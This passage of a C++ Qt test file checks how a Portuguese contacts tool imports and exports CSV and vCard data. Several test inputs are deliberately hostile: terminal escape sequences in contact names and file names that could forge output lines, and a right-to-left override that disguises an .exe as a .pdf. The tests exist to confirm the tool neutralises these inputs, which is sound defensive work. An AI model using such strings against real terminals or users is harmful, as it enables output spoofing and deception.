               { u'A', 1, 1, QStringLiteral("Ana"), QStringLiteral("1") },
               { u'B', 1, 1, QStringLiteral("Bia"), QStringLiteral("123") },
               { u'B', 1, 2, QStringLiteral("Beto"), QStringLiteral("2") },
               { u'C', 1, 1, QStringLiteral("Caio  da Silva"), QStringLiteral("3") },
               { u'G', 1, 1, QStringLiteral("Gil"), QStringLiteral("7") },
               { u'H', 1, 1, QStringLiteral("Hugo © ™"), QStringLiteral("8") } };
    QTest::newRow("caracteres de controle retirados, a tabulação fica")
        << true << Agenda { { u'A', 1, 1, QStringLiteral("Ana"), QStringLiteral("1") } }
        << QByteArrayLiteral("Ana\x1B[2K\x07Maria,1\x00 2\r\nA\x01n\x1F"
                             "a,1\r\nGil\tSilva,\t7\r\n\x1B,9\r\n")
        << QStringLiteral("Ana\\x1B[2K\\x07Maria: importado sem os caracteres de controle, "
                          "como «Ana[2KMaria», telefone «1 2»\n"
                          "\\x1B: o nome tem o caractere (U+001B), que a agenda não guarda\n"
                          "2 importados, 1 já existente, 1 não importado\n")
        << 1
        << Agenda { { u'A', 1, 2, QStringLiteral("Ana[2KMaria"), QStringLiteral("1 2") },
               { u'G', 1, 1, QStringLiteral("Gil\tSilva"), QStringLiteral("\t7") } };
    QTest::newRow("sem nome") << true << Agenda {} << QByteArray(",123\r\n  ,4\r\n")
                              << QStringLiteral("linha 2: sem nome\nlinha 3: sem nome\n"
                                                "0 importados, 0 já existentes, 2 não importados\n")
                              << 1 << Agenda {};
    QTest::newRow("repetidos, os da agenda e os do próprio arquivo")
        << true << Agenda { { u'A', 1, 1, QStringLiteral("Ana"), QStringLiteral("1") } }
        << QByteArray("Ana,1\r\n  Ana ,  1\r\nAna,2\r\nana,1\r\nBia,3\r\nBia,3\r\n")
        << QStringLiteral("3 importados, 3 já existentes, 0 não importados\n") << 0
        << Agenda { { u'A', 1, 2, QStringLiteral("Ana"), QStringLiteral("2") },
               { u'A', 1, 3, QStringLiteral("ana"), QStringLiteral("1") },
               { u'B', 1, 1, QStringLiteral("Bia"), QStringLiteral("3") } };
    QTest::newRow("letra cheia: recusa o novo, reconhece o repetido")
        << true << Letra_Cheia(u'A') << QByteArray("Ana,1\r\nAa 50,50\r\nBia,2\r\n")
        << QStringLiteral("Ana: a letra A está cheia (50 contatos)\n"
                          "1 importado, 1 já existente, 1 não importado\n")
        << 1 << Agenda { { u'B', 1, 1, QStringLiteral("Bia"), QStringLiteral("2") } };
    QTest::newRow("a última posição da letra")
        << true << Letra_Cheia(u'A', 49) << QByteArray("Ana,1\r\nAlice,2\r\n")
        << QStringLiteral("Alice: a letra A está cheia (50 contatos)\n"
                          "1 importado, 0 já existentes, 1 não importado\n")
        << 1 << Agenda { { u'A', 10, 5, QStringLiteral("Ana"), QStringLiteral("1") } };
    QTest::newRow("nada a importar") << true << Letra_Cheia(u'C', 3) << QByteArray()
                                     << QStringLiteral("0 importados, 0 já existentes, 0 não importados\n")
                                     << 0 << Agenda {};
}

void tst_Contatos::importa()
{
    QFETCH(bool, com_agenda);
    QFETCH(Agenda, antes);
    QFETCH(QByteArray, linhas);
    QFETCH(QString, relato);
    QFETCH(int, status);
    QFETCH(Agenda, novas);
    // Without a store the import has to create one, and the comparison at the end then covers all
    // of its pages.
    if (com_agenda) {
        QVERIFY(!Cria_Armazenamento());
        QVERIFY(Grava_Agenda(antes));
    }
    const QString arquivo = Arquivo(QStringLiteral("contatos.csv"));
    QVERIFY(Escreve_Bytes(arquivo, QByteArray("Nome,Telefone\r\n") + linhas));

    const Execucao execucao = Executa(Importa_Contatos, arquivo);
    // Contacts that stay out are reported on the normal output together with the summary. The
    // error stream is kept for trouble with files and stays empty here, even when the status is 1.
    QCOMPARE(execucao.erros, QString());
    QCOMPARE(execucao.saida, relato);
    QVERIFY2(!Tem_Controle(execucao.saida), qPrintable(execucao.saida));
    QCOMPARE(execucao.status, status);
    // Old and new entries are put together because the import must leave the old ones in their
    // places.
    const QString diferenca = Diferenca_Agenda(antes + novas);
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
}

void tst_Contatos::importa_arquivos_de_outros_programas_data()
{
    QTest::addColumn<QString>("fixture");
    QTest::addColumn<QString>("resumo"); // the report's last line
    QTest::addColumn<Agenda>("novas");

    QTest::newRow("Google, cabeçalho antigo")
        << QStringLiteral("google_antigo.csv")
        << QStringLiteral("4 importados, 0 já existentes, 1 não importado")
        << Agenda { { u'A', 1, 1, QStringLiteral("Ana Souza"),
                        QStringLiteral("+55 11 91234-5678 / +55 11 95555-0000 / (11) 3333-4444") },
               { u'B', 1, 1, QStringLiteral("Bruno Henrique Dias"),
                   QStringLiteral("99999-1111 / 3232-1111") },
               { u'P', 1, 1, QStringLiteral("Padaria Estrela"), QStringLiteral("3030-2020") },
               { u'G', 1, 1, QStringLiteral("Gustavo Antunes"), QString() } };
    QTest::newRow("Google, cabeçalho novo")
        << QStringLiteral("google_novo.csv")
        << QStringLiteral("4 importados, 0 já existentes, 0 não importados")
        << Agenda { { u'C', 1, 1, QStringLiteral("Camila Rocha Pereira"),
                        QStringLiteral("+55 21 98888-1234 / +55 21 2222-1234 / +55 21 2222-5678") },
               { u'T', 1, 1, QStringLiteral("Tomás"), QStringLiteral("3111-0000 / 91111-0000") },
               { u'O', 1, 1, QStringLiteral("Oficina do Zé"), QStringLiteral("4004-0000") },
               { u'L', 1, 1, QStringLiteral("Luiz Mendonça"), QString() } };
    QTest::newRow("Outlook, Windows-1252")
        << QStringLiteral("outlook_1252.csv")
        << QStringLiteral("3 importados, 0 já existentes, 0 não importados")
        << Agenda { { u'C', 1, 1, QStringLiteral("Carlos Eduardo Magalhães"),
                        QStringLiteral("(11) 98765-4321 / (11) 4004-1000") },
               { u'F', 1, 1, QStringLiteral("Farmácia São João"), QStringLiteral("3322-1100 / 3322-1101") },
               { u'H', 1, 1, QStringLiteral("Heloísa Brandão"),
                   QStringLiteral("97000-0000 / 2525-0000 / 2525-0001") } };
    QTest::newRow("Thunderbird") << QStringLiteral("thunderbird.csv")
                                 << QStringLiteral("3 importados, 0 já existentes, 0 não importados")
                                 << Agenda { { u'D', 1, 1, QStringLiteral("Diego Ramos (trabalho)"),
                                                 QStringLiteral("3131-0000 / 97777-0000") },
                                        { u'L', 1, 1, QStringLiteral("Lúcia Prates"),
                                            QStringLiteral("3030-4545") },
                                        { u'N', 1, 1, QStringLiteral("Nelson"), QString() } };
    QTest::newRow("planilha em português: ponto e vírgula, Windows-1252")
        << QStringLiteral("planilha_ponto_e_virgula_1252.csv")
        << QStringLiteral("5 importados, 0 já existentes, 0 não importados")
        << Agenda { { u'J', 1, 1, QStringLiteral("José Araújo"),
                        QStringLiteral("+55 11 3333-4444 / +55 11 98888-0000") },
               // Our own columns: each back in the slot the file names.
               { u'L', 1, 2, QStringLiteral("Lima; Filhos & Cia"), QStringLiteral("99") },
               { u'M', 1, 1, QStringLiteral("Maria da Conceição"), QStringLiteral("(21) 2222-3333") },
               { u'H', 1, 1, QStringLiteral("Helena"), QStringLiteral("-1") },
               { u'R', 2, 1, QStringLiteral("Rui"), QString() } };
    QTest::newRow("texto Unicode do Excel: UTF-16 e tabulação")
        << QStringLiteral("excel_unicode_utf16le.csv")
        << QStringLiteral("2 importados, 0 já existentes, 0 não importados")
        << Agenda { { u'S', 1, 1, QStringLiteral("Sérgio Ürmeç"), QStringLiteral("+90 212 555 0000") },
               { u'W', 1, 1, QStringLiteral("Wanda Œuvre €"), QStringLiteral("1\t2") } };
    QTest::newRow("vCard com três telefones")
        << QStringLiteral("tres_telefones.vcf")
        << QStringLiteral("1 importado, 0 já existentes, 0 não importados")
        << Agenda { { u'P', 1, 1, QStringLiteral("Patrícia Gomes"),
               QStringLiteral("(31) 98888-0000 / (31) 3333-0000 / (31) 3444-0000") } };
    QTest::newRow("seis cartões, o primeiro sem END")
        << QStringLiteral("sem_end.vcf") << QStringLiteral("6 importados, 0 já existentes, 0 não importados")
        << Agenda { { u'A', 1, 1, QStringLiteral("Abel Sem Fim"), QStringLiteral("1111") },
               { u'B', 1, 1, QStringLiteral("Bia"), QStringLiteral("2222") },
               { u'C', 1, 1, QStringLiteral("Caio"), QStringLiteral("3333") },
               { u'D', 1, 1, QStringLiteral("Dora"), QStringLiteral("4444") },
               { u'E', 1, 1, QStringLiteral("Edu"), QStringLiteral("5555") },
               { u'F', 1, 1, QStringLiteral("Fábio"), QStringLiteral("6666") } };
}

// Files as other programs write them, imported into a folder with no store yet: every page
// is compared with what the expected entries make.
void tst_Contatos::importa_arquivos_de_outros_programas()
{
    QFETCH(QString, fixture);
    QFETCH(QString, resumo);
    QFETCH(Agenda, novas);
    const QString arquivo = Arquivo(fixture);
    // The copy puts the file in the test's own folder under its own name, because the extension
    // decides how it is read.
    QVERIFY(QFile::copy(QStringLiteral(DADOS_CONTATOS "/") + fixture, arquivo));

    const Execucao execucao = Executa(Importa_Contatos, arquivo);
    QCOMPARE(execucao.erros, QString());
    // The line end is part of the comparison, so the summary must be the last line and be closed.
    QVERIFY2(execucao.saida.endsWith(resumo + u'\n'), qPrintable(execucao.saida));
    const QString diferenca = Diferenca_Agenda(novas);
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
}

void tst_Contatos::estados_de_saida_data()
{
    QTest::addColumn<bool>("importar");
    QTest::addColumn<bool>("com_agenda");
    QTest::addColumn<QString>("nome_arquivo");
    QTest::addColumn<QByteArray>("conteudo"); // null: no such file; "/": a folder; "|": a FIFO
    QTest::addColumn<int>("status");
    QTest::addColumn<QString>("erro");

    const QByteArray um_cartao = "BEGIN:VCARD\r\nFN:Ana\r\nEND:VCARD\r\n";
    const QString extensao = QStringLiteral("deve ter a extensão .vcf (vCard) ou .csv");
    QTest::newRow("exportar .txt") << false << true << QStringLiteral("a.txt") << QByteArray() << 1
                                   << extensao;
    QTest::newRow("exportar sem extensão")
        << false << true << QStringLiteral("agenda") << QByteArray() << 1 << extensao;
    QTest::newRow("exportar sem agenda") << false << false << QStringLiteral("a.csv") << QByteArray() << 1
                                         << QStringLiteral("Não há agenda para exportar");
    QTest::newRow("importar .vcard") << true << false << QStringLiteral("a.vcard") << um_cartao << 1
                                     << extensao;
    QTest::newRow("importar .vcf.bak")
        << true << true << QStringLiteral("a.vcf.bak") << um_cartao << 1 << extensao;
    QTest::newRow("importar arquivo que não existe")
        << true << false << QStringLiteral("nada.vcf") << QByteArray() << 1
        << QStringLiteral("nada.vcf:\nO arquivo ou a pasta não foi encontrado.\n");
    QTest::newRow("importar uma pasta") << true << true << QStringLiteral("pasta.csv") << QByteArray("/") << 1
                                        << QStringLiteral("pasta.csv:\nHá uma pasta no lugar do arquivo.\n");
    // Read at once, not waited on for a writer that never comes.
    QTest::newRow("importar uma FIFO") << true << true << QStringLiteral("fifo.vcf") << QByteArray("|") << 1
                                       << QStringLiteral("fifo.vcf:\nNão é um arquivo comum.\n");
    QTest::newRow("importar .vcf que não é vCard")
        << true << false << QStringLiteral("a.vcf") << QByteArray("Nome,Telefone\r\nAna,1\r\n") << 1
        << QStringLiteral("não é um arquivo vCard");
    QTest::newRow("importar .csv que não é CSV da agenda")
        << true << true << QStringLiteral("a.csv") << um_cartao << 1
        << QStringLiteral("não é um arquivo CSV");
    QTest::newRow("importar nome com ESC e sem extensão")
        << true << false << QStringLiteral("a\x1B[2J\x1B]0;x\x07.txt") << um_cartao << 1
        << QStringLiteral("a\\x1B[2J\\x1B]0;x\\x07.txt deve ter a extensão");
    QTest::newRow("importar .VCF em maiúsculas")
        << true << false << QStringLiteral("A.VCF") << um_cartao << 0 << QString();
}

// Only a file read whole as its format changes the store; anything else leaves it, or its
// absence, as it was.
void tst_Contatos::estados_de_saida()
{
    QFETCH(bool, importar);
    QFETCH(bool, com_agenda);
    QFETCH(QString, nome_arquivo);
    QFETCH(QByteArray, conteudo);
    QFETCH(int, status);
    QFETCH(QString, erro);
    const Agenda agenda = { { u'C', 1, 1, QStringLiteral("Cid"), QStringLiteral("1") } };
    if (com_agenda) {
        QVERIFY(!Cria_Armazenamento());
        QVERIFY(Grava_Agenda(agenda));
    }
    const QString arquivo = Arquivo(nome_arquivo);
    // The one-character contents are codes and must be tested before the general case, or a file
    // holding just that character would be written. isNull, not isEmpty, means that no file is
    // wanted.
    if (conteudo == "/")
        QVERIFY(QDir(pasta->path()).mkdir(nome_arquivo));
    else if (conteudo == "|")
        QCOMPARE(::mkfifo(QFile::encodeName(arquivo).constData(), 0600), 0);
    else if (!conteudo.isNull())
        QVERIFY(Escreve_Bytes(arquivo, conteudo));

    const Execucao execucao = Executa(importar ? Importa_Contatos : Exporta_Contatos, arquivo);
    QCOMPARE(execucao.status, status);
    QVERIFY2(!Tem_Controle(execucao.erros), qPrintable(execucao.erros));
    if (erro.isEmpty())
        QCOMPARE(execucao.erros, QString());
    else
        QVERIFY2(execucao.erros.contains(erro), qPrintable(execucao.erros));
    if (status != 0) {
        QCOMPARE(execucao.saida, QString());
        // The store must be unchanged if there was one. If there was none, even its data folder
        // must be missing, so a refused import may not create an empty store on the way.
        if (com_agenda) {
            const QString diferenca = Diferenca_Agenda(agenda);
            QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
        } else {
            QVERIFY(!QFileInfo::exists(Caminho_Completo(Pasta_Dados_Relativa())));
        }
        // An export that was refused must not leave an empty file at the target.
        if (!importar)
            QVERIFY(!QFileInfo::exists(arquivo));
    }
}

// A page whose save fails keeps its old bytes, and its contacts and those of every page
// after it are reported; the pages saved before it keep theirs.
void tst_Contatos::gravacao_que_falha_no_meio()
{
    QVERIFY(!Cria_Armazenamento());
    const QString longo = QStringLiteral("Bruno ") + QString(120, u'b');
    const QString arquivo = Arquivo(QStringLiteral("contatos.csv"));
    QVERIFY(
        Escreve_Bytes(arquivo, QStringLiteral("Nome,Telefone\nCris,3\n%1,2\nAna,1\n").arg(longo).toUtf8()));

    Execucao execucao;
    {
        // An empty page has 125 bytes: room for Ana and Cris, not for the long name.
        const Limite_Tamanho limite(200);
        execucao = Executa(Importa_Contatos, arquivo);
    }
    QCOMPARE(execucao.status, 1);
    QVERIFY2(
        execucao.erros.startsWith(
            QStringLiteral("varnelo: Não foi possível gravar o arquivo %1/Dat/B/1.dat").arg(pasta->path())),
        qPrintable(execucao.erros));
    QCOMPARE(execucao.saida,
        QStringLiteral("Cris: a gravação da página falhou\n") + longo
            + QStringLiteral(": a gravação da página falhou\n"
                             "1 importado, 0 já existentes, 2 não importados\n"));
    const QString diferenca
        = Diferenca_Agenda({ { u'A', 1, 1, QStringLiteral("Ana"), QStringLiteral("1") } });
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
    QCOMPARE(QDir(Caminho_Completo(Pasta_Letra_Relativa(u'B')))
                 .entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden)
                 .size(),
        Paginas_Por_Letra);
}

// Names and a reader's reasons come from the file: none of their control characters reaches the
// terminal, where a left-out name could clear the line and print a summary of its own.
void tst_Contatos::relato_sem_controles()
{
    QVERIFY(!Cria_Armazenamento());
    const QString arquivo = Arquivo(QStringLiteral("cartoes.vcf"));
    // The five cards each bring one danger: escape sequences in a name, in a charset and after a
    // line break, a mark that reverses the text, and a name of 300 characters. Some literals are
    // cut so that the letter or digit after an escape is not read as part of it.
    QVERIFY(Escreve_Bytes(arquivo,
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:K\x1B[2K\x1B[G3 importados\\, 0 j\xC3\xA1 existentes\r\n"
        "END:VCARD\r\n"
        "BEGIN:VCARD\r\nVERSION:2.1\r\nFN;CHARSET=X\x1B[31m\x9B"
        "1m:abc\r\nEND:VCARD\r\n"
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Ana\\n\x1B[A\xC2\x9B"
        "2J\r\nEND:VCARD\r\n"
        // U+202E turns what follows around: "Kfdp.exe" would read "Kexe.pdf".
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:K\xE2\x80\xAE"
        "fdp.exe\r\nEND:VCARD\r\n"
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:K"
            + QByteArray(299, 'x') + "\r\nEND:VCARD\r\n"));
    const Execucao execucao = Executa(Importa_Contatos, arquivo);
    QCOMPARE(execucao.erros, QString());
    QVERIFY2(!Tem_Controle(execucao.saida), qPrintable(execucao.saida));
    // The second card has no usable name and is called by its number. Its charset is shown in
    // capitals, so the m of the sequence appears as M. The name of 300 characters is cut to 80 and
    // its length given. The empty string at the end stands for the line end after the summary.
    QCOMPARE(execucao.saida.split(u'\n'),
        QStringList(
            { QStringLiteral("K\\x1B[2K\\x1B[G3 importados, 0 já existentes: a inicial K não é uma das "
                             "letras da agenda"),
                QStringLiteral("cartão 2: conjunto de caracteres desconhecido (X\\x1B[31M\\x9B1M)"),
                QStringLiteral("Ana\\n\\x1B[A\\x9B2J: o nome tem uma quebra de linha"),
                QStringLiteral("K\\u202Efdp.exe: a inicial K não é uma das letras da agenda"),
                QStringLiteral("K") + QString(79, u'x')
                    + QStringLiteral("… (300 caracteres): a inicial K não é uma das letras da agenda"),
                QStringLiteral("0 importados, 0 já existentes, 5 não importados"), QString() }));
    // None of the five was imported, and that makes the status 1 although the file itself was
    // read.
    QCOMPARE(execucao.status, 1);
}

// A card the file never closed is imported like the others, and the report says which it was.
void tst_Contatos::relato_de_cartao_sem_fim()
{
    QVERIFY(!Cria_Armazenamento());
    const QString nota = QStringLiteral(
        ": o cartão não tem END:VCARD; foi lido até o cartão seguinte ou o fim do arquivo\n");
    const QString arquivo = Arquivo(QStringLiteral("cartoes.vcf"));
    QVERIFY(Escreve_Bytes(arquivo,
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Abel\r\nTEL:1\r\n"
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Bia\r\nTEL:2\r\nEND:VCARD\r\n"));
    Execucao execucao = Executa(Importa_Contatos, arquivo);
    QCOMPARE(execucao.erros, QString());
    QCOMPARE(execucao.saida,
        QStringLiteral("Abel") + nota + QStringLiteral("2 importados, 0 já existentes, 0 não importados\n"));
    QCOMPARE(execucao.status, 0);

    QVERIFY(Escreve_Bytes(arquivo,
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Caio\r\nEND:VCARD\r\n"
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:K\xC3\xA1tia\r\nTEL:3\r\n"));
    execucao = Executa(Importa_Contatos, arquivo);
    QCOMPARE(execucao.saida,
        QStringLiteral("Kátia") + nota
            + QStringLiteral("Kátia: a inicial K não é uma das letras da agenda\n"
                             "1 importado, 0 já existentes, 1 não importado\n"));
    QCOMPARE(execucao.status, 1);
    const QString diferenca = Diferenca_Agenda({ { u'A', 1, 1, QStringLiteral("Abel"), QStringLiteral("1") },
        { u'B', 1, 1, QStringLiteral("Bia"), QStringLiteral("2") },
        { u'C', 1, 1, QStringLiteral("Caio"), QString() } });
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
}

// Each of a card's phones loses its symbols on its own: one that was only a symbol is gone,
// and one that becomes another's twin is kept once.
void tst_Contatos::simbolos_de_cada_telefone()
{
    QVERIFY(!Cria_Armazenamento());
    const QString arquivo = Arquivo(QStringLiteral("cartao.vcf"));
    QVERIFY(Escreve_Bytes(arquivo,
        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Rui\r\nTEL;TYPE=pref:\xF0\x9F\x93\xB1\r\n"
        "TEL:1234 \xE2\x98\x8E\r\nTEL:1234\r\nTEL:55\r\nEND:VCARD\r\n"));
    const Execucao execucao = Executa(Importa_Contatos, arquivo);
    QCOMPARE(execucao.saida,
        QStringLiteral(
            "Rui: importado sem os símbolos que a agenda não guarda, como «Rui», telefone «1234 / 55»\n"
            "1 importado, 0 já existentes, 0 não importados\n"));
    QCOMPARE(execucao.status, 0);
    const QString diferenca
        = Diferenca_Agenda({ { u'R', 1, 1, QStringLiteral("Rui"), QStringLiteral("1234 / 55") } });
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
}

void tst_Contatos::pagina_acima_do_limite_data()
{
    // The name also gets an N and the index in front, so a name of 17,000,000 has 17,000,002
    // characters in the end.
    QTest::addColumn<QList<qsizetype>>("tamanhos"); // of the names of the cards, each one's own letter N
    QTest::addColumn<QList<bool>>("importados");

    // 17 M characters make a page of 17 MB, over the reader's 16 MiB.
    QTest::newRow("um nome de 17 M caracteres") << QList<qsizetype> { 17'000'000 } << QList<bool> { false };
    // Each fits a page alone; the second would make the page of the first pass the bound.
    QTest::newRow("dois de 9 M na mesma página")
        << QList<qsizetype> { 9'000'000, 9'000'000 } << QList<bool> { true, false };
}

// The contact that would make a page the reader refuses stays out, and is reported; the
// store stays readable and takes later imports to that letter.
void tst_Contatos::pagina_acima_do_limite()
{
    QFETCH(QList<qsizetype>, tamanhos);
    QFETCH(QList<bool>, importados);
    QVERIFY(!Cria_Armazenamento());
    QByteArray cartoes;
    Agenda esperada;
    QString relato;
    for (qsizetype i = 0; i < tamanhos.size(); ++i) {
        const QString nome = QStringLiteral("N%1").arg(i) + QString(tamanhos[i], u'n');
        cartoes += "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:" + nome.toUtf8() + "\r\nTEL:" + QByteArray::number(i)
            + "\r\nEND:VCARD\r\n";
        if (importados[i])
            esperada.append({ u'N', 1, int(esperada.size()) + 1, nome, QString::number(i) });
        else {
            // An empty page 1 has 114 bytes; every character here is one byte.
            Recusa recusa;
            recusa.motivo = Recusa::Motivo::Pagina_Grande;
            recusa.tamanho = 114 + nome.size() + 1;
            for (const Guardada &guardada : esperada)
                recusa.tamanho += guardada.nome.size() + guardada.telefone.size();
            // The report names it by its start and its length, not megabytes of it.
            relato += nome.left(80)
                + QStringLiteral("… (%1 caracteres): não cabe na página %2/Dat/N/1.dat. ")
                      .arg(QLocale(QLocale::Portuguese, QLocale::Brazil).toString(nome.size()), pasta->path())
                + Descreve_Recusa(recusa) + u'\n';
        }
    }
    const qsizetype recusados = importados.count(false);
    const qsizetype feitos = tamanhos.size() - recusados;
    relato += QStringLiteral("%1 %2, 0 já existentes, %3 %4\n")
                  .arg(feitos)
                  .arg(feitos == 1 ? "importado" : "importados")
                  .arg(recusados)
                  .arg(recusados == 1 ? "não importado" : "não importados");
    const QString arquivo = Arquivo(QStringLiteral("grande.vcf"));
    QVERIFY(Escreve_Bytes(arquivo, cartoes));

    Execucao execucao = Executa(Importa_Contatos, arquivo);
    QCOMPARE(execucao.erros, QString());
    QVERIFY(execucao.saida == relato); // QCOMPARE would print megabytes
    QCOMPARE(execucao.status, 1);
    QString diferenca = Diferenca_Agenda(esperada);
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca.left(200)));
    QList<Contato_Guardado> guardados;
    QVERIFY(!Le_Contatos_Guardados(guardados));
    QCOMPARE(guardados.size(), esperada.size());

    const QString depois = Arquivo(QStringLiteral("depois.csv"));
    QVERIFY(Escreve_Bytes(depois, "Nome,Telefone\r\nNina,7\r\n"));
    execucao = Executa(Importa_Contatos, depois);
    QCOMPARE(execucao.saida, QStringLiteral("1 importado, 0 já existentes, 0 não importados\n"));
    QCOMPARE(execucao.status, 0);
    esperada.append({ u'N', 1, int(esperada.size()) + 1, QStringLiteral("Nina"), QStringLiteral("7") });
    diferenca = Diferenca_Agenda(esperada);
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca.left(200)));
    QCOMPARE(Executa(Exporta_Contatos, Arquivo(QStringLiteral("agenda.csv"))).status, 0);
}

// The page is in place once its rename is done: when only the folder's sync fails after it,
// the contacts are in the store and reported so, with the system's warning, and the pages
// after it are still written.
void tst_Contatos::so_a_sincronia_da_pasta_falha()
{
    QVERIFY(!Cria_Armazenamento());
    const QString arquivo = Arquivo(QStringLiteral("contatos.csv"));
    QVERIFY(Escreve_Bytes(arquivo, "Nome,Telefone\r\nBia,2\r\nAna,1\r\n"));
    Execucao execucao;
    {
        const Falha_Sincronia_Pasta falha;
        execucao = Executa(Importa_Contatos, arquivo);
    }
    QCOMPARE(execucao.saida, QStringLiteral("2 importados, 0 já existentes, 0 não importados\n"));
    QCOMPARE(execucao.erros,
        QStringLiteral(
            "varnelo: A página %1/Dat/A/1.dat foi gravada, mas não foi possível confirmar que ela está "
            "no disco:\nErro de entrada e saída no disco.\n"
            "varnelo: A página %1/Dat/B/1.dat foi gravada, mas não foi possível confirmar que ela está "
            "no disco:\nErro de entrada e saída no disco.\n")
            .arg(pasta->path()));
    QCOMPARE(execucao.status, 1);
    const QString diferenca = Diferenca_Agenda({ { u'A', 1, 1, QStringLiteral("Ana"), QStringLiteral("1") },
        { u'B', 1, 1, QStringLiteral("Bia"), QStringLiteral("2") } });
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
}

void tst_Contatos::exporta_so_para_arquivo_comum_data()
{
    QTest::addColumn<QString>("alvo");
    // The reason is compared word for word, so each kind of obstacle must get its own sentence;
    // both links share one, whether their target exists or not.
    QTest::addColumn<QString>("motivo");

    const QString ligacao
        = QStringLiteral("É uma ligação simbólica, e a exportação não grava através dela nem a substitui.");
    const QString especial
        = QStringLiteral("Não é um arquivo comum. A exportação só substitui um arquivo comum.");
    QTest::newRow("ligação para uma página") << QStringLiteral("ligacao") << ligacao;
    QTest::newRow("ligação para um arquivo que não existe") << QStringLiteral("pendente") << ligacao;
    QTest::newRow("FIFO") << QStringLiteral("fifo") << especial;
    QTest::newRow("dispositivo como /dev/null") << QStringLiteral("dispositivo") << especial;
    QTest::newRow("pasta") << QStringLiteral("pasta") << QStringLiteral("Há uma pasta no lugar do arquivo.");
}

// What is at the path stays as it was, nothing is written through it, and no temporary file
// is left beside it.
void tst_Contatos::exporta_so_para_arquivo_comum()
{
    QFETCH(QString, alvo);
    QFETCH(QString, motivo);
    QVERIFY(!Cria_Armazenamento());
    QVERIFY(Grava_Agenda(Letra_Cheia(u'A', 3)));
    const QString pagina = Caminho_Completo(Caminho_Relativo(u'A', 1));
    const QByteArray pagina_antes = Le_Bytes(pagina);
    QVERIFY(QDir(pasta->path()).mkdir(QStringLiteral("saida")));
    const QString arquivo = Arquivo(QStringLiteral("saida/agenda.vcf"));
    const QByteArray nativo = QFile::encodeName(arquivo);
    if (alvo == QLatin1String("ligacao"))
        QVERIFY(QFile::link(pagina, arquivo));
    else if (alvo == QLatin1String("pendente"))
        QVERIFY(QFile::link(Arquivo(QStringLiteral("nada.vcf")), arquivo));
    else if (alvo == QLatin1String("fifo"))
        QCOMPARE(::mkfifo(nativo.constData(), 0600), 0);
    else if (alvo == QLatin1String("pasta"))
        QVERIFY(QDir().mkpath(arquivo + QStringLiteral("/dentro")));
    else if (::mknod(nativo.constData(), S_IFCHR | 0666, makedev(1, 3)) != 0)
        QSKIP("no device can be made here (mknod needs CAP_MKNOD)");
    struct stat antes;
    QCOMPARE(::lstat(nativo.constData(), &antes), 0);

    const Execucao execucao = Executa(Exporta_Contatos, arquivo);
    QCOMPARE(execucao.saida, QString());
    QCOMPARE(execucao.erros,
        QStringLiteral("varnelo: Não foi possível gravar o arquivo %1:\n%2\n").arg(arquivo, motivo));
    QCOMPARE(execucao.status, 1);
    struct stat depois;
    QCOMPARE(::lstat(nativo.constData(), &depois), 0);
    QCOMPARE(depois.st_mode, antes.st_mode);
    QCOMPARE(depois.st_ino, antes.st_ino);
    QCOMPARE(depois.st_rdev, antes.st_rdev);
    QCOMPARE(Le_Bytes(pagina), pagina_antes);
    QVERIFY(!QFileInfo::exists(Arquivo(QStringLiteral("nada.vcf"))));
    QCOMPARE(QDir(Arquivo(QStringLiteral("saida")))
                 .entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System),
        QStringList { QStringLiteral("agenda.vcf") });
}

// One contact is said in the singular, with the file's name, and without a warning of Qt's.
void tst_Contatos::exporta_um_contato()
{
    QVERIFY(!Cria_Armazenamento());
    QVERIFY(Grava_Agenda(Letra_Cheia(u'A', 1)));
    // The pattern matches any text of at least one character, so any warning fails the test. It
    // has to be set before the export runs.
    QTest::failOnWarning(QRegularExpression(QStringLiteral(".")));
    const QString arquivo = Arquivo(QStringLiteral("agenda.vcf"));
    const Execucao execucao = Executa(Exporta_Contatos, arquivo);
    QCOMPARE(execucao.erros, QString());
    // The singular changes both the noun and the participle, so it is compared as a whole
    // sentence.
    QCOMPARE(execucao.saida, QStringLiteral("1 contato exportado para %1.\n").arg(arquivo));
    QCOMPARE(execucao.status, 0);
}

void tst_Contatos::nome_de_bytes_e_volta_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("nome"); // as Nome_De_Bytes gives it

    // Valid sequences of two, three and four bytes become the characters they stand for.
    QTest::newRow("UTF-8") << QByteArray("agenda-\xC3\xA9\xE2\x82\xAC\xF0\x9F\x98\x80.vcf")
                           << QStringLiteral("agenda-é€😀.vcf");
    // A byte that is not part of valid UTF-8 becomes the lone surrogate U+DC00 plus its value,
    // here FF to DCFF. Valid UTF-8 cannot give a lone surrogate, so the way back is clear.
    QTest::newRow("Latin-1") << QByteArray("nome\xff.vcf") << QStringLiteral("nome\xDCFF.vcf");
    // C0 AF is a long form of the slash, which UTF-8 forbids. Taking it as a slash would change
    // the path and lose the two bytes, so each is kept as it is.
    QTest::newRow("forma longa de /") << QByteArray("a\xC0\xAF") << QStringLiteral("a\xDCC0\xDCAF");
    // ED A0 80 would be a lone surrogate, which UTF-8 may not encode, so its three bytes are kept
    // one by one and the x after them stays normal.
    QTest::newRow("metade de um par em UTF-8")
        << QByteArray("\xED\xA0\x80x") << QStringLiteral("\xDCED\xDCA0\xDC80x");
    // The first two bytes of a character of three: with no third byte, each is kept separately.
